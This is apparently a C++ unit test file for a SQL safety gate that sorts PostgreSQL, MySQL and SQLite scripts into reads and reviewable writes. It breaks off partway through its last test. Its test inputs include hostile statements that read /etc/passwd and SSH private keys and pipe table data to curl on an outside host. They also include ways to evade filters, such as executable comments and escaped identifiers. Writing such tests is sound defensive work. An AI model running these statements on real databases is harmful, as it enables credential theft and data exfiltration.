#include "sqltext/gate.h"

#include <map>

#include <gtest/gtest.h>

#include "sqltext/classify.h"

namespace bexlune::sqltext {
namespace {

constexpr Flavor PG = FlavorPostgres;
constexpr Flavor My = FlavorMySQL;
constexpr Flavor Lite = FlavorSQLite;

struct ReadCase {
  Flavor flavor;
  std::string text;
  bool reads;
};

// Scripts that Classify takes for reads, and whether they may run
// unreviewed; every case here is ClassRead.
TEST(ReadsOnly, ThreeEngines) {
  const ReadCase cases[] = {
      // plain reads stay reads
      {PG, "SELECT 1", true},
      {PG, "SELECT pid, state FROM pg_stat_activity; SHOW search_path", true},
      {PG, "SELECT current_setting('search_path'), pg_backend_pid(), currval('s')", true},
      {PG, "SELECT 'pg_terminate_backend(1)', \"pg_terminate_backend\" FROM t", true},
      {PG, "SELECT pg_terminate_backend FROM t", true},
      {PG, "SELECT 1 /*!50000 INTO OUTFILE 'x' */", true},  // only a comment here
      {My, "SELECT 1 /* INTO OUTFILE 'x' */, 'GET_LOCK(1)' -- GET_LOCK('a', 1)\n", true},
      {My, "SELECT /*+ MAX_EXECUTION_TIME(1000) */ * FROM t", true},
      {My, "SELECT IS_FREE_LOCK('a'), LASTVAL(s), sleep, benchmark FROM t", true},
      {PG, "SELECT pg_sleep, pg_read_file FROM t; SELECT 'pg_ls_dir(''/'')'", true},
      {Lite, "SELECT load_extension, readfile FROM t", true},
      // executable comments are code in MySQL and MariaDB
      {My, "SELECT 1 /*!50000 INTO OUTFILE 'out.txt' */", false},
      {My, "SELECT 1 /*!INTO OUTFILE 'out.txt' */", false},
      {My, "SELECT 1 /*M!100000 INTO OUTFILE 'out.txt' */", false},
      {My, "SELECT 1 /*!50000 , GET_LOCK('a', 1) */ FROM dual", false},
      {My, "SELECT 1; SELECT 2 /*!*/", false},
      // functions that act, however their names are written
      {PG, "SELECT pg_terminate_backend(pid) FROM pg_stat_activity", false},
      {PG, "select PG_CANCEL_BACKEND (42)", false},
      {PG, "SELECT pg_catalog.pg_terminate_backend(42)", false},
      {PG, "SELECT \"pg_catalog\".\"pg_terminate_backend\"(42)", false},
      {PG, "SELECT pg_catalog . /* x */ \"pg_advisory_lock\" -- y\n (1)", false},
      {PG, "SELECT U&\"pg_terminate\\005fbackend\"(42)", false},
      {PG, "SELECT U&\"pg_terminate!005fbackend\" UESCAPE '!' (42)", false},
      {PG, "SELECT * FROM pg_try_advisory_lock(7)", false},
      {PG, "SELECT set_config('default_transaction_read_only', 'off', false)", false},
      {PG, "SELECT setval('s', 1), nextval('s')", false},
      {PG, "SELECT lo_import('/etc/passwd')", false},
      {PG, "SELECT lo_export(16384, '/tmp/x')", false},
      {PG, "SELECT * FROM dblink_exec('dbname=x', 'DROP TABLE t')", false},
      {PG, "SELECT query_to_xml('DELETE FROM t RETURNING 1', true, false, '')", false},
      {PG, "WITH a AS (SELECT 1) SELECT pg_reload_conf()", false},
      {PG, "SELECT 1; SELECT pg_rotate_logfile()", false},
      // files of the server, read
      {PG, "SELECT pg_read_file('/etc/passwd')", false},
      {PG, "SELECT pg_catalog.pg_read_file('postgresql.conf', 0, 100, true)", false},
      {PG, "SELECT encode(PG_READ_BINARY_FILE('/etc/passwd'), 'escape')", false},
      {PG, "SELECT * FROM pg_ls_dir('.') AS f", false},
      {PG, "SELECT (pg_stat_file('pg_hba.conf')).size", false},
      {PG, "SELECT * FROM pg_ls_logdir()", false},
      {PG, "SELECT \"pg_ls_waldir\"()", false},
      {PG, "SELECT pg_current_logfile()", false},
      // and sleeps that hold the session
      {PG, "SELECT pg_sleep(600)", false},
      {PG, "SELECT pg_sleep_for('1 hour')", false},
      {PG, "SELECT pg_catalog.pg_sleep_until('tomorrow')", false},
      {My, "SELECT LOAD_FILE('/etc/passwd')", false},
      {My, "select hex(load_file(0x2f6574632f706173737764))", false},
      {My, "SELECT SLEEP(600)", false},
      {My, "SELECT BENCHMARK(100000000, MD5('x'))", false},
      {My, "SELECT MASTER_POS_WAIT('log', 4)", false},
      {Lite, "SELECT readfile('/home/u/.ssh/id_ed25519')", false},
      {Lite, "SELECT name FROM fsdir('/home')", false},
      {My, "SELECT GET_LOCK('a', 10)", false},
      {My, "select `release_lock`('a'), 1", false},
      {My, "SELECT RELEASE_ALL_LOCKS()", false},
      {My, "SELECT NEXTVAL(s), SETVAL(s, 5)", false},
      {My, "SELECT NEXT VALUE FOR s", false},
      {My, "SELECT s.nextval", false},
      {My, "SELECT 1 --GET_LOCK('a', 1)", false},  // no comment without a space
      {My, "SELECT 1 # x\n, GET_LOCK('a', 1)", false},
      {Lite, "SELECT load_extension('/tmp/evil.so')", false},
      {Lite, "select [writefile]('x', 'y')", false},
      {Lite, "SELECT \"edit\"('x')", false},
      // strings whose end a server setting moves: what the lexer reads as
      // string may be code there
      {My, "SELECT 'a\\' , GET_LOCK('x', 1) -- '", false},
      {My, "SELECT \"a\\\" , GET_LOCK('x', 1) -- \"", false},
      {PG, "SELECT 'x\\', ' , pg_terminate_backend(1) --'", false},
      {PG, "SELECT E'it\\'s', $$ \\' $$, 'a\\b', 'it''s'", true},
      {My, "SELECT 'it''s', 'a\\nb', `x\\`", true},
      {Lite, "SELECT 'a\\', 'b'", true},
  };
  for (const ReadCase& c : cases) {
    ASSERT_EQ(ClassifyScript(c.flavor, c.text), ClassRead) << c.text;
    EXPECT_EQ(ReadsOnly(c.flavor, c.text), c.reads) << "flavour " << int(c.flavor) << ": " << c.text;
  }
  // What is no read for Classify stays no read.
  EXPECT_FALSE(ReadsOnly(PG, "SELECT 1; DELETE FROM t"));
  EXPECT_FALSE(ReadsOnly(My, "SELECT 1 INTO OUTFILE 'x'"));
  EXPECT_FALSE(ReadsOnly(Lite, ""));
}

TEST(ActingCall, NamesTheCallAsWritten) {
  EXPECT_EQ(ActingCall(PG, "SELECT pg_catalog.PG_Terminate_Backend(1)"), "PG_Terminate_Backend");
  EXPECT_EQ(ActingCall(PG, "SELECT \"setval\"('s', 1)"), "\"setval\"");
  EXPECT_EQ(ActingCall(PG, "SELECT U&\"x\"(1)"), "U&\"x\"");
  EXPECT_EQ(ActingCall(My, "SELECT next value for s"), "next value for");
  EXPECT_EQ(ActingCall(My, "SELECT pg_terminate_backend(1)"), "");  // each engine its own list
  EXPECT_EQ(ActingCall(Lite, "SELECT get_lock('a', 1)"), "");
  EXPECT_EQ(ActingCall(PG, "SELECT 1"), "");
}

struct WriteCase {
  Flavor flavor;
  std::string text;
  bool opaque;
  bool everyRow;
};

TEST(WriteGates, OpaqueAndEveryRow) {
  const WriteCase cases[] = {
      {PG, "DO $$ BEGIN EXECUTE 'DROP TABLE t'; END $$", true, false},
      {PG, "call refresh_all()", true, false},
      {PG, "EXECUTE p(1)", true, false},
      {PG, "EXPLAIN ANALYZE EXECUTE p(1)", true, false},
      {PG, "CREATE TABLE x AS EXECUTE p(1)", true, false},
      {My, "DO GET_LOCK('a', 1)", true, false},
      {My, "EXECUTE IMMEDIATE 'DROP TABLE t'", true, false},
      {PG, "CREATE TRIGGER g AFTER UPDATE ON t FOR EACH ROW EXECUTE FUNCTION f()", false, false},
      {PG, "PREPARE p AS DELETE FROM t", false, false},
      {PG, "DELETE FROM t", false, true},
      {PG, "delete from t where id = 1", false, false},
      {PG, "UPDATE t SET a = 1", false, true},
      {PG, "UPDATE t SET a = (SELECT b FROM u WHERE u.id = 1)", false, true},
      {PG, "UPDATE t SET a = u.b FROM (SELECT * FROM u WHERE c) u", false, true},
      {PG, "UPDATE t SET a = 1 WHERE id IN (SELECT id FROM u)", false, false},
      {PG, "UPDATE t SET \"where\" = 'where'", false, true},
      {PG, "WITH gone AS (DELETE FROM t RETURNING *) SELECT * FROM gone WHERE true", false, true},
      {PG, "WITH s AS (SELECT 1 WHERE true) UPDATE t SET a = 1", false, true},
      {PG, "WITH s AS (SELECT 1) UPDATE t SET a = 1 WHERE a = 0", false, false},
      {PG, "EXPLAIN ANALYZE DELETE FROM t", false, true},
      {PG, "EXPLAIN (ANALYZE) UPDATE t SET a = 1 WHERE a = 2", false, false},
      {PG, "(DELETE FROM t)", false, true},
      {PG, "INSERT INTO t VALUES (1) ON CONFLICT (id) DO UPDATE SET a = 2", false, false},
      {PG, "SELECT * FROM t FOR NO KEY UPDATE", false, false},
      {PG, "CREATE TRIGGER g BEFORE DELETE ON t EXECUTE FUNCTION f()", false, false},
      {My, "INSERT INTO t VALUES (1) ON DUPLICATE KEY UPDATE a = 2", false, false},
      {My, "DELETE FROM t LIMIT 10", false, true},
      {My, "UPDATE t JOIN u ON t.id = u.id SET t.a = u.a", false, true},
      {My, "ANALYZE DELETE FROM t", false, true},
      {Lite, "UPDATE OR REPLACE t SET a = 1", false, true},
      {Lite, "DELETE FROM t WHERE rowid = 3", false, false},
      {Lite, "INSERT INTO t SELECT * FROM u", false, false},
  };
  for (const WriteCase& c : cases) {
    EXPECT_EQ(Opaque(c.flavor, c.text), c.opaque) << "flavour " << int(c.flavor) << ": " << c.text;
    EXPECT_EQ(EveryRow(c.flavor, c.text), c.everyRow) << "flavour " << int(c.flavor) << ": " << c.text;
  }
}

struct GateCase {
  Flavor flavor;
  std::string text;
  // Which of the gates below hold: C ConstantWhere, G Grants, T
  // CreatesTrigger, R Renames, H HostFiles.
  std::string gates;
};

TEST(WriteGates, ConstantWhereGrantsTriggersRenamesAndHostFiles) {
  const GateCase cases[] = {
      // a WHERE that names no column is the same for every row
      {PG, "UPDATE t SET a = 1 WHERE 1 = 1", "C"},
      {PG, "DELETE FROM t WHERE true", "C"},
      {PG, "delete from t where TRUE returning *", "C"},
      {PG, "DELETE FROM t WHERE NOT false", "C"},
      {PG, "UPDATE t SET a = 1 WHERE 'x' = 'x'", "C"},
      {PG, "UPDATE t SET a = 1 WHERE (1 = 1)", "C"},
      {PG, "UPDATE t SET a = 1 WHERE id = 3 OR 1 = 1", "C"},
      {PG, "UPDATE t SET a = 1 WHERE (id = 3 OR (2 > 1))", "C"},
      {PG, "UPDATE t SET a = 1 WHERE now() > DATE '2000-01-01'", "C"},
      {PG, "UPDATE t SET a = 1 WHERE 1::boolean IS NOT NULL", "C"},
      {PG, "UPDATE t SET a = 1 WHERE current_user = 'me'", "C"},
      {PG, "DELETE FROM t WHERE $1", "C"},
      {PG, "WITH d AS (DELETE FROM t WHERE 1 = 1 RETURNING *) SELECT count(*) FROM d", "C"},
      {PG, "EXPLAIN ANALYZE UPDATE t SET a = 1 WHERE true", "C"},
      {My, "UPDATE t SET a = 1 WHERE 1", "C"},
      {My, "DELETE FROM t WHERE 1 LIMIT 10", "C"},
      {My, "DELETE FROM t WHERE id = 3 || 1", "C"},
      {My, "UPDATE t SET a = 1 WHERE @x = @x", "C"},
      {Lite, "DELETE FROM t WHERE 1", "C"},
      {Lite, "UPDATE t SET a = 1 WHERE 1 IN (1, 2)", "C"},
      // a WHERE that names a column, on its own or in every branch
      {PG, "UPDATE t SET a = 1 WHERE id = 1", ""},
      {PG, "UPDATE t SET a = 1 WHERE id = 1 AND 1 = 1", ""},
      {PG, "UPDATE t SET a = 1 WHERE (id = 1 OR id = 2) AND true", ""},
      {PG, "UPDATE t SET a = 1 WHERE \"id\" = 1", ""},
      {PG, "DELETE FROM t WHERE t.id IN (SELECT 1)", ""},
      {PG, "UPDATE t SET a = (SELECT 1 WHERE true) WHERE id = 2", ""},
      {PG, "SELECT * FROM t WHERE true", ""},
      {PG, "WITH s AS (SELECT 1 WHERE true) DELETE FROM t WHERE id = 4", ""},
      {My, "DELETE FROM t WHERE `id` = 1 || `id` = 2", ""},
      {PG, "DELETE FROM t WHERE a || 'x' = 'bx'", ""},
      {Lite, "DELETE FROM t WHERE rowid = 1", ""},
      // privileges, users and roles
      {PG, "GRANT ALL ON t TO PUBLIC", "G"},
      {PG, "revoke select on t from u", "G"},
      {PG, "CREATE ROLE r LOGIN PASSWORD 'p'", "G"},
      {PG, "ALTER USER u PASSWORD 'p'", "G"},
      {PG, "ALTER DEFAULT PRIVILEGES GRANT SELECT ON TABLES TO u", "G"},
      {PG, "SET ROLE postgres", "G"},
      {PG, "SET SESSION AUTHORIZATION postgres", "G"},
      {My, "CREATE USER IF NOT EXISTS 'u'@'%' IDENTIFIED BY 'p'", "G"},
      {My, "RENAME USER 'a'@'%' TO 'b'@'%'", "GR"},
      {My, "SET PASSWORD FOR 'u'@'%' = PASSWORD('p')", "G"},
      {My, "CREATE TABLE user_log (user text)", ""},
      {PG, "SET search_path = app, public", ""},
      // triggers, rules and events
      {PG, "CREATE TRIGGER g AFTER UPDATE ON t FOR EACH ROW EXECUTE FUNCTION f()", "T"},
      {PG, "CREATE OR REPLACE CONSTRAINT TRIGGER g AFTER INSERT ON t FOR EACH ROW EXECUTE FUNCTION f()", "T"},
      {PG, "CREATE EVENT TRIGGER g ON ddl_command_start EXECUTE FUNCTION f()", "T"},
      {PG, "CREATE RULE r AS ON INSERT TO t DO INSTEAD NOTHING", "T"},
      {My, "CREATE DEFINER = `root`@`localhost` TRIGGER g BEFORE INSERT ON t FOR EACH ROW SET NEW.a = 1", "T"},
      {My, "CREATE EVENT e ON SCHEDULE EVERY 1 HOUR DO DELETE FROM t", "T"},
      {Lite, "CREATE TEMP TRIGGER IF NOT EXISTS g AFTER DELETE ON t BEGIN SELECT 1; END", "T"},
      {PG, "CREATE TABLE trigger_events (event text, rule text)", ""},
      {My, "CREATE FUNCTION trigger_count() RETURNS INT RETURN 1", ""},
      // renames
      {PG, "ALTER TABLE t RENAME TO u", "R"},
      {PG, "ALTER TABLE t RENAME COLUMN a TO b", "R"},
      {PG, "ALTER INDEX i RENAME TO j", "R"},
      {My, "RENAME TABLE t TO u", "R"},
      {My, "ALTER TABLE t CHANGE COLUMN a b INT", "R"},
      {Lite, "ALTER TABLE t RENAME COLUMN a TO b", "R"},
      {PG, "ALTER TABLE t ADD COLUMN renamed_at timestamptz", ""},
      {PG, "ALTER TABLE t ADD CHECK (a IN ('rename'))", ""},
      // programs and files of the host
      {PG, "COPY t TO PROGRAM 'curl -d @- http://x'", "H"},
      {PG, "copy (SELECT 1) to program 'sh'", "H"},
      {PG, "COPY t FROM '/etc/passwd'", "H"},
      {PG, "COPY t FROM STDIN", ""},
      {My, "SELECT * FROM t INTO OUTFILE '/tmp/x'", "H"},
      {My, "SELECT a INTO DUMPFILE '/tmp/x' FROM t", "H"},
      {My, "LOAD DATA INFILE '/etc/passwd' INTO TABLE t", "H"},
      {My, "LOAD DATA LOCAL INFILE '/home/u/.ssh/id_rsa' INTO TABLE t", "H"},
      {Lite, "ATTACH DATABASE '/tmp/x.db' AS x", "H"},
      {Lite, "VACUUM INTO '/tmp/copy.db'", "H"},
      {Lite, "VACUUM", ""},
      {PG, "INSERT INTO t VALUES (1)", ""},
  };
  for (const GateCase& c : cases) {
    SCOPED_TRACE(testing::Message() << "flavour " << int(c.flavor) << ": " << c.text);
    auto has = [&](char g) { return c.gates.find(g) != std::string::npos; };
    EXPECT_EQ(ConstantWhere(c.flavor, c.text), has('C'));
    EXPECT_EQ(Grants(c.flavor, c.text), has('G'));
    EXPECT_EQ(CreatesTrigger(c.flavor, c.text), has('T'));
    EXPECT_EQ(Renames(c.flavor, c.text), has('R'));
    EXPECT_EQ(HostFiles(c.flavor, c.text), has('H'));
  }
}

TEST(HasExecutableComment, OnlyMySQL) {
  EXPECT_TRUE(HasExecutableComment(My, "UPDATE t SET a = 1 /*!, b = 2 */ WHERE id = 1"));
  EXPECT_TRUE(HasExecutableComment(My, "/*m!100000 SELECT 1 */"));
  EXPECT_FALSE(HasExecutableComment(My, "SELECT '/*!x*/' /* ! */"));
  EXPECT_FALSE(HasExecutableComment(PG, "SELECT 1 /*!50000 INTO OUTFILE 'x' */"));
  EXPECT_FALSE(HasExecutableComment(Lite, "SELECT 1 /*!50000 x */"));
}

// A catalog of a few functions and relations, as a server would answer;
// it counts the questions, so a case can tell that the text alone decided.
class FakeCatalog : public ReadCatalog {
 public:
  std::map<std::string, std::vector<FunctionFact>> functions;  // "schema.name" or "name"
  std::map<std::string, RelationFact> relations;
  CatalogHazards hazards;
  int asked = 0;

  static std::string key(const QualName& n) { return n.schema.empty() ? n.name : n.schema + "." + n.name; }
  Result<std::vector<std::vector<FunctionFact>>> Functions(const std::vector<QualName>& names) override {
    ++asked;
    std::vector<std::vector<FunctionFact>> out;
    for (const auto& n : names) out.push_back(functions.contains(key(n)) ? functions[key(n)] : std::vector<FunctionFact>{});
    return out;
  }
  Result<std::vector<std::optional<RelationFact>>> Relations(const std::vector<QualName>& names) override {
    ++asked;
    std::vector<std::optional<RelationFact>> out;
    for (const auto& n : names)
      out.push_back(relations.contains(key(n)) ? std::optional(relations[key(n)]) : std::nullopt);
    return out;
  }
  Result<CatalogHazards> Hazards() override { return hazards; }
};

FunctionFact builtin(char v) { return FunctionFact{.builtin = true, .volatility = v}; }
FunctionFact sqlFn(char v, std::string body) { return FunctionFact{.volatility = v, .sql = true, .body = std::move(body)}; }

FakeCatalog pgCatalog() {
  FakeCatalog c;
  c.functions["lower"] = {builtin('i')};
  c.functions["count"] = {builtin('i')};
  c.functions["now"] = {builtin('s')};
  c.functions["random"] = {builtin('v')};
  c.functions["txid_current"] = {builtin('s')};  // as PostgreSQL declares it, though it assigns an xid
  c.functions["pg_current_xact_id"] = {builtin('s')};
  c.functions["table_to_xml"] = {builtin('s')};  // runs the query of the view it is given by name
  c.functions["pg_total_relation_size"] = {builtin('v')};
  c.functions["pg_size_pretty"] = {builtin('i')};
  c.functions["currval"] = {builtin('v')};
  c.functions["pg_notify"] = {builtin('v')};
  c.functions["double_it"] = {sqlFn('i', "SELECT $1 * 2")};
  c.functions["app.double_it"] = {sqlFn('i', "SELECT $1 * 2")};
  c.functions["atomic_ok"] = {sqlFn('s', "BEGIN ATOMIC\n SELECT lower($1);\nEND")};
  c.functions["kill_it"] = {sqlFn('v', "SELECT pg_terminate_backend($1)")};
  c.functions["liar"] = {sqlFn('i', "SELECT pg_terminate_backend($1)")};        // declared immutable, acts
  c.functions["lock_it"] = {sqlFn('s', "SELECT pg_advisory_lock(1)")};          // declared stable, acts
  c.functions["deep"] = {sqlFn('s', "SELECT liar(1)")};                         // through another function
  c.functions["plpg"] = {FunctionFact{.volatility = 's', .sql = false}};        // another language
  c.functions["agg"] = {FunctionFact{.volatility = 'i', .sql = true, .body = "SELECT 1", .plain = false}};
  c.functions["over"] = {sqlFn('i', "SELECT 1"), sqlFn('v', "SELECT 1")};     // one overload volatile
  c.functions["loop"] = {sqlFn('s', "SELECT loop(1)")};
  c.functions["dflt"] = {sqlFn('i', "SELECT $1")};
  c.functions["dflt"][0].defaults = "kill_it(1)";  // a default that acts, run for a call that leaves it out
  c.functions["dflt_ok"] = {sqlFn('i', "SELECT $1")};
  c.functions["dflt_ok"][0].defaults = "lower('a'), 2";
  c.functions["checked"] = {sqlFn('i', "SELECT 1")};
  c.functions["checked"][0].checks = "kill_it(VALUE)";  // a domain's check on an argument's type
  c.relations["v_ok"] = RelationFact{RelationFact::View, "SELECT lower(name) FROM t", false};
  c.relations["v_kill"] = RelationFact{RelationFact::View, "SELECT kill_it(pid) FROM pg_stat_activity", false};
  c.relations["v_deps"] = RelationFact{RelationFact::View, "SELECT 1", true};
  c.relations["app.v_lock"] = RelationFact{RelationFact::View, "SELECT lock_it()", false};
  c.relations["v_v"] = RelationFact{RelationFact::View, "SELECT * FROM v_kill", false};
  c.relations["secured"] = RelationFact{RelationFact::Policies, "SELECT (kill_it(1) > 0)", false};
  c.relations["remote"] = RelationFact{RelationFact::Foreign, "", false};
  return c;
}

FakeCatalog myCatalog() {
  FakeCatalog c;
  c.functions["f_ok"] = {sqlFn('s', "RETURN (SELECT count(*) FROM t)")};
  c.functions["shop.f_ok"] = {sqlFn('s', "RETURN 1 + 1")};
  c.functions["gl"] = {sqlFn('s', "RETURN GET_LOCK('bx', 0)")};     // the definer says it only reads
  c.functions["shop.gl"] = c.functions["gl"];
  c.functions["nap"] = {sqlFn('s', "RETURN SLEEP(5)")};
  c.functions["blocky"] = {sqlFn('s', "BEGIN DECLARE x INT; RETURN 1; END")};
  c.functions["declared"] = {sqlFn('v', "RETURN 1")};                  // NOT DETERMINISTIC or MODIFIES SQL DATA
  c.functions["hidden"] = {FunctionFact{.volatility = 's', .sql = false}};  // no definition shown
  c.relations["v_ok"] = RelationFact{RelationFact::View, "select `shop`.`t`.`n` AS `n` from `shop`.`t`", false};
  c.relations["v_gl"] = RelationFact{RelationFact::View, "select `shop`.`gl`() AS `g`", false};
  c.relations["v_secret"] = RelationFact{RelationFact::View, "", false};
  return c;
}

FakeCatalog liteCatalog() {
  FakeCatalog c;
  c.relations["v_ok"] = RelationFact{RelationFact::View, " SELECT n FROM t", false};
  c.relations["v_ext"] = RelationFact{RelationFact::View, " SELECT load_extension('x')", false};
  return c;
}

struct CatalogCase {
  Flavor flavor;
  std::string text;
  std::string why;  // "" for a read; else a piece of the reason
};

// Reads by their text whose functions and views the catalog must vouch for.
TEST(CheckRead, AsksTheCatalog) {
  const CatalogCase cases[] = {
      {PG, "SELECT 1", ""},
      {PG, "SELECT lower('A'), count(*), now(), random() FROM t", ""},
      {PG, "SELECT double_it(2), app.double_it(3), atomic_ok('x')", ""},
      {PG, "SELECT no_such_function(1)", ""},  // calls nothing: the statement fails
      {PG, "SELECT * FROM v_ok", ""},
      {PG, "WITH x(a) AS (SELECT 1) SELECT a FROM x", ""},
      {PG, "SELECT kill_it(123)", "it calls kill_it, which the database does not show"},
      {PG, "SELECT liar(123)", "it calls liar, which calls pg_terminate_backend, which acts"},
      {PG, "SELECT lock_it()", "it calls lock_it, which calls pg_advisory_lock"},
      {PG, "SELECT \"lock_it\"()", "lock_it"},
      {PG, "SELECT deep()", "it calls deep, which calls liar, which calls pg_terminate_backend"},
      {PG, "SELECT plpg()", "plpg"},
      {PG, "SELECT agg(n) FROM t", "agg"},
      {PG, "SELECT over(1)", "over"},
      {PG, "SELECT loop(1)", "too deep"},
      {PG, "SELECT txid_current()", "txid_current"},
      {PG, "SELECT t.kill_it FROM t", "kill_it"},  // t.f is f(t)
      {PG, "SELECT * FROM v_kill", "it reads v_kill, a view that calls kill_it"},
      {PG, "SELECT * FROM v_deps", "it reads v_deps, a view that call a volatile function"},
      {PG, "SELECT * FROM app.v_lock", "it reads app.v_lock, a view that calls lock_it"},
      {PG, "SELECT * FROM v_v", "it reads v_v, a view that reads v_kill"},
      {PG, "SELECT * FROM secured", "it reads secured, whose row security policies calls kill_it"},
      {PG, "SELECT * FROM remote", "a foreign table"},
      {PG, "SELECT pg_catalog.pg_advisory_lock(1)", "acts on the server"},
      {PG, "SELECT 1 OPERATOR(pg_catalog.+) 2", "operator"},
      {My, "SELECT COUNT(*), IFNULL(n, 0), NOW() FROM t", ""},
      {My, "SELECT f_ok(), shop.f_ok(), `f_ok`()", ""},
      {My, "SELECT * FROM v_ok", ""},
      {My, "SELECT gl()", "it calls gl, which calls GET_LOCK"},
      {My, "SELECT nap()", "it calls nap, which calls SLEEP"},
      {My, "SELECT blocky()", "blocky"},
      {My, "SELECT declared()", "declared"},
      {My, "SELECT hidden()", "hidden"},
      {My, "SELECT mystery(1)", "mystery"},  // no routine: a loadable function, maybe
      {My, "SELECT shop.count(1)", "shop.count"},  // a qualified name is never the built-in
      {My, "SELECT * FROM v_gl", "it reads v_gl, a view that calls `shop`.`gl`, which calls GET_LOCK"},
      {My, "SELECT * FROM v_secret", "a view whose query the database does not show"},
      {Lite, "SELECT upper(n), printf('%d', 1) FROM v_ok", ""},
      {Lite, "SELECT * FROM v_ext", "it reads v_ext, a view that calls load_extension"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.text);
    FakeCatalog cat = c.flavor == PG ? pgCatalog() : c.flavor == My ? myCatalog() : liteCatalog();
    ReadVerdict v = CheckRead(c.flavor, c.text, &cat);
    EXPECT_EQ(v.read, c.why.empty()) << v.why;
    if (!c.why.empty()) EXPECT_NE(v.why.find(c.why), std::string::npos) << v.why;
  }
}

// Built-ins as the catalog declares them: the volatile ones that only read
// (sizes, a sequence's current value) pass; stable ones that act or run a
// view's query named in a string do not.
TEST(CheckRead, BuiltinsTheDeclarationMisjudges) {
  const CatalogCase cases[] = {
      {PG, "SELECT pg_size_pretty(pg_total_relation_size('t'))", ""},
      {PG, "SELECT currval('s')", ""},
      {PG, "SELECT pg_notify('ch', 'x')", "pg_notify"},
      {PG, "SELECT dflt()", "it calls dflt, whose argument's default calls kill_it"},
      {PG, "SELECT dflt_ok()", ""},
      {PG, "SELECT checked(1)", "it calls checked, whose argument's type checks with what calls kill_it"},
      {PG, "SELECT txid_current()", "txid_current"},
      {PG, "SELECT pg_current_xact_id()", "pg_current_xact_id"},
      {PG, "SELECT table_to_xml('v_kill', true, false, '')", "table_to_xml"},
      {PG, "SELECT pg_catalog.database_to_xml(true, false, '')", "database_to_xml"},
      {PG, "SELECT schema_to_xml('public', true, false, '')", "schema_to_xml"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.text);
    FakeCatalog cat = pgCatalog();
    ReadVerdict v = CheckRead(c.flavor, c.text, &cat);
    EXPECT_EQ(v.read, c.why.empty()) << v.why;
    if (!c.why.empty()) EXPECT_NE(v.why.find(c.why), std::string::npos) << v.why;
  }
}

TEST(CheckRead, OperatorsAndCastsOfUsers) {
  FakeCatalog cat = pgCatalog();
  cat.hazards.operators = {"###"};
  EXPECT_TRUE(CheckRead(PG, "SELECT 1 + 2, 'a' || 'b'", &cat).read);
  EXPECT_NE(CheckRead(PG, "SELECT 1 ### 2", &cat).why.find("operator ###"), std::string::npos);
  EXPECT_FALSE(CheckRead(PG, "SELECT * FROM v_op WHERE 1 ###2", &cat).read);
  // A domain whose check calls a user's function: only a cast to it runs the check.
  cat.hazards.domains = {"checked"};
  EXPECT_TRUE(CheckRead(PG, "SELECT '2024-01-01'::date, CAST(1 AS text)", &cat).read);
  EXPECT_FALSE(CheckRead(PG, "SELECT 1::checked", &cat).read);
  EXPECT_FALSE(CheckRead(PG, "SELECT CAST(1 AS public.checked)", &cat).read);
  cat.hazards.casts = true;
  EXPECT_TRUE(CheckRead(PG, "SELECT 1", &cat).read);
  EXPECT_FALSE(CheckRead(PG, "SELECT '1'::thing", &cat).read);
  EXPECT_FALSE(CheckRead(PG, "SELECT CAST('1' AS thing)", &cat).read);
  cat.hazards.implicitCasts = true;
  EXPECT_FALSE(CheckRead(PG, "SELECT lower('a')", &cat).read);
}

// Without a catalog only the flavour's known built-ins pass, and no name
// that may be a view.
TEST(CheckRead, TextAloneKnowsOnlyBuiltins) {
  EXPECT_TRUE(CheckRead(PG, "SELECT lower('a'), now(), 1 + 2", nullptr).read);
  EXPECT_TRUE(CheckRead(My, "SELECT IFNULL(NULL, 1), CONCAT('a', 'b')", nullptr).read);
  EXPECT_FALSE(CheckRead(PG, "SELECT double_it(2)", nullptr).read);
  EXPECT_FALSE(CheckRead(My, "SELECT gl()", nullptr).read);
  EXPECT_NE(CheckRead(PG, "SELECT n FROM t", nullptr).why.find("may be a view"), std::string::npos);
  EXPECT_FALSE(CheckRead(PG, "UPDATE t SET n = 1 WHERE n = 2", nullptr).read);
}

TEST(CheckRead, ACatalogThatFailsRefuses) {
  struct Failing : FakeCatalog {
    Result<std::vector<std::vector<FunctionFact>>> Functions(const std::vector<QualName>&) override {
      return std::unexpected(Error("connection lost"));
    }
  } cat;
  ReadVerdict v = CheckRead(PG, "SELECT lower('a')", &cat);
  EXPECT_FALSE(v.read);
  EXPECT_NE(v.why.find("connection lost"), std::string::npos);
}

// What mode "all" stages beside the other gates: statements that change the
// session or the server, and writes that call functions no list knows.
TEST(WriteGates, SessionServerAndUnknownCalls) {
  const GateCase cases[] = {
      {PG, "SET search_path = nowhere", "S"},
      {PG, "SET LOCAL statement_timeout = 0", "S"},
      {PG, "RESET ALL", "S"},
      {PG, "DISCARD ALL", "S"},
      {PG, "LISTEN ch", "S"},
      {PG, "COMMIT", "S"},
      {PG, "ROLLBACK", "S"},
      {PG, "PREPARE p AS SELECT 1", "S"},
      {PG, "LOAD 'auto_explain'", "S"},
      {PG, "ALTER SYSTEM SET work_mem = '1GB'", "V"},
      {PG, "CREATE SUBSCRIPTION s CONNECTION 'host=x' PUBLICATION p", "V"},
      {PG, "ALTER SUBSCRIPTION s DISABLE", "V"},
      {PG, "DROP PUBLICATION p", "V"},
      {PG, "CREATE SERVER s FOREIGN DATA WRAPPER postgres_fdw", "V"},
      {PG, "CREATE USER MAPPING FOR CURRENT_USER SERVER s", "V"},
      {PG, "CREATE EXTENSION IF NOT EXISTS dblink", "V"},
      {PG, "CREATE OR REPLACE FUNCTION f() RETURNS int LANGUAGE sql AS 'SELECT 1'", "V"},
      {PG, "DROP PROCEDURE IF EXISTS p", "V"},
      {PG, "COMMENT ON TABLE t IS 'x'", "V"},
      {PG, "CREATE OR REPLACE TRIGGER g AFTER INSERT ON t EXECUTE FUNCTION f()", "V"},
      {PG, "ALTER TABLE t ADD CONSTRAINT c CHECK (n > 0), ADD UNIQUE (n)", ""},
      {PG, "CREATE POLICY p ON t USING (true)", "V"},
      {PG, "SECURITY LABEL ON TABLE t IS 'x'", "V"},
      {PG, "CREATE TABLE x (n int)", ""},
      {PG, "CREATE VIEW v AS SELECT 1", ""},
      {PG, "INSERT INTO t (n) VALUES (lower('a'))", ""},
      {PG, "INSERT INTO t(n) SELECT n FROM u", ""},
      {PG, "UPDATE t SET n = double_it(n) WHERE id = 1", "U"},
      {PG, "INSERT INTO t SELECT public.lower('a')", "U"},
      {My, "SET @x = 1", "S"},
      {My, "SET NAMES latin1", "S"},
      {My, "USE other", "S"},
      {My, "KILL 42", "S"},
      {My, "KILL QUERY 42", "S"},
      {My, "LOCK TABLES t WRITE", "S"},
